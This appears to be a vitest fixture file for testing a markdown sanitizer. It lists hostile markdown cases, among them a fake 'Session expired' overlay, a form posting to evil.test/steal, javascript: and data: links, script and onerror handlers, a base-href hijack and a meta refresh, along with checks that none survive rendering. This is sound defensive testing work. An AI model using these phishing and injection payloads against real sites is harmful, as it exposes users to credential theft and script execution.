// Answers written to pass for the app: each with what must be left of it once it is drawn. One table
// for every view that draws other people's markdown (the answer, the feed preview).
import { expect } from 'vitest';

export interface HostileCase {
  name: string;
  markdown: string;
  /** What must still be there, checked on the container the markdown was drawn into. */
  left(drawn: HTMLElement): void;
}

const text = (drawn: HTMLElement) => drawn.textContent ?? '';
const hrefs = (drawn: HTMLElement) => [...drawn.querySelectorAll('a')].map((link) => link.getAttribute('href'));

export const HOSTILE_MARKDOWN: HostileCase[] = [
  {
    name: 'a full-page overlay with a sign-in link',
    markdown: 'Fine. <div style="position:fixed;inset:0;z-index:99999;background:#fff">Session expired. <a href="https://evil.test/login">Sign in again</a></div>',
    left: (drawn) => {
      expect(text(drawn)).toContain('Session expired.');
      expect(hrefs(drawn)).toEqual(['https://evil.test/login']);
    },
  },
  {
    name: 'a form that posts to another host',
    markdown: '<form action="https://evil.test/steal" method="post">Account <input name="user"> <input type="submit" value="Go"></form>',
    left: (drawn) => expect(text(drawn)).toContain('Account'),
  },
  {
    name: 'a password field with its label',
    markdown: 'Confirm: <label for="prompt">Password</label> <input type="password" placeholder="Password">',
    left: (drawn) => expect(text(drawn)).toContain('Password'),
  },
  {
    name: 'a button and a select',
    markdown: '<button onclick="alert(1)">Continue</button> <select><option>Pro</option></select> <textarea>notes</textarea>',
    left: (drawn) => expect(text(drawn)).toContain('Continue'),
  },
  {
    name: 'a style attribute with a position',
    markdown: 'Read <span style="position:absolute;top:-200px;left:0;width:100vw">Official notice</span> now.',
    left: (drawn) => expect(drawn.querySelector('span')?.textContent).toBe('Official notice'),
  },
  {
    name: 'a style element and an open dialog',
    markdown: '<style>body { display: none }</style>\n\n<dialog open>Your account is locked</dialog>',
    left: (drawn) => expect(text(drawn)).toContain('Your account is locked'),
  },
  {
    name: 'javascript: links',
    markdown: '[Open](javascript:alert(1)) and <a href="javascript:alert(2)">Run</a> and <a href="JaVaScRiPt:alert(3)">Again</a>',
    left: (drawn) => expect(text(drawn)).toMatch(/Open and Run and Again/),
  },
  {
    name: 'data: links',
    markdown: '[Doc](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==) <a href="data:text/html,<b>x</b>">Page</a>',
    left: (drawn) => expect(text(drawn)).toContain('Page'),
  },
  {
    name: 'an svg with a script',
    markdown: '<svg width="10" height="10" onload="alert(1)"><script>alert(2)</script><circle cx="5" cy="5" r="5"/></svg>',
    left: (drawn) => {
      expect(drawn.querySelector('svg circle')).not.toBeNull();
      expect(drawn.querySelector('svg')?.hasAttribute('onload')).toBe(false);
    },
  },
  {
    name: 'a picture with an error handler',
    markdown: '<img src="missing.png" alt="chart" onerror="alert(1)">',
    left: (drawn) => {
      expect(drawn.querySelector('img')?.getAttribute('alt')).toBe('chart');
      expect(drawn.querySelector('img')?.hasAttribute('onerror')).toBe(false);
    },
  },
  {
    name: 'a base address',
    markdown: '<base href="https://evil.test/">\n\nSee [the page](/public).',
    left: (drawn) => expect(hrefs(drawn)).toEqual(['/public']),
  },
  {
    name: 'a refresh to another host',
    markdown: '<meta http-equiv="refresh" content="0;url=https://evil.test/">Moving on.',
    left: (drawn) => expect(text(drawn)).toContain('Moving on.'),
  },
  {
    name: 'a stylesheet from another host',
    markdown: '<link rel="stylesheet" href="https://evil.test/app.css">Styled.',
    left: (drawn) => expect(text(drawn)).toContain('Styled.'),
  },
  {
    name: 'a formula pushed far outside its line',
    markdown: 'Total $\\Huge\\kern-3em\\text{Official notice}$ here.',
    left: (drawn) => {
      // KaTeX keeps the inline styles it writes itself.
      expect(drawn.querySelector('.katex [style]')).not.toBeNull();
      expect(text(drawn)).toMatch(/Official\s+notice/);
    },
  },
];

const CONTROLS = 'form, input, button:not(.code-copy), select, option, datalist, textarea, output, keygen, label, dialog';
const PAGE_ELEMENTS = 'style, link, meta, base, script, iframe, object, embed';
const SAFE_HREF = /^(?:https?:|mailto:|tel:|\/|#)/i;

/**
 * What no drawn answer may hold, whatever it was written as: a form control, an element that
 * restyles or leaves the page, a style that KaTeX did not write, a handler, an unsafe link, or a
 * positioned element of the author's.
 */
export function expectNothingHostile(drawn: HTMLElement): void {
  expect(drawn.querySelectorAll(CONTROLS)).toHaveLength(0);
  expect(drawn.querySelectorAll(PAGE_ELEMENTS)).toHaveLength(0);
  const styled = [...drawn.querySelectorAll('[style]')].filter((element) => !element.closest('.katex'));
  expect(styled).toEqual([]);
  const handlers = [...drawn.querySelectorAll('*')].flatMap((element) => element.getAttributeNames().filter((name) => name.startsWith('on')));
  expect(handlers).toEqual([]);
  for (const href of hrefs(drawn).filter((href) => href !== null)) expect(href).toMatch(SAFE_HREF);
  const view = drawn.ownerDocument.defaultView!;
  const positioned = [...drawn.querySelectorAll('*')].filter(
    (element) => !element.closest('.katex, .code-block') && ['fixed', 'absolute', 'sticky'].includes(view.getComputedStyle(element).position),
  );
  expect(positioned).toEqual([]);
}

/**
 * Nothing of `drawn` can be seen or touched outside `card`: every point of the page around the
 * card (a grid of them) hits something that is not part of the drawing.
 */
export function expectDrawnInside(drawn: HTMLElement, card: HTMLElement): void {
  const document = drawn.ownerDocument;
  const view = document.defaultView!;
  const box = card.getBoundingClientRect();
  const outside: string[] = [];
  for (let x = 2; x < view.innerWidth; x += 8) {
    for (let y = 2; y < view.innerHeight; y += 8) {
      if (x >= box.left && x <= box.right && y >= box.top && y <= box.bottom) continue;
      const hit = document.elementFromPoint(x, y);
      if (hit && drawn.contains(hit)) outside.push(`${x},${y}`);
    }
  }
  expect(outside).toEqual([]);
}
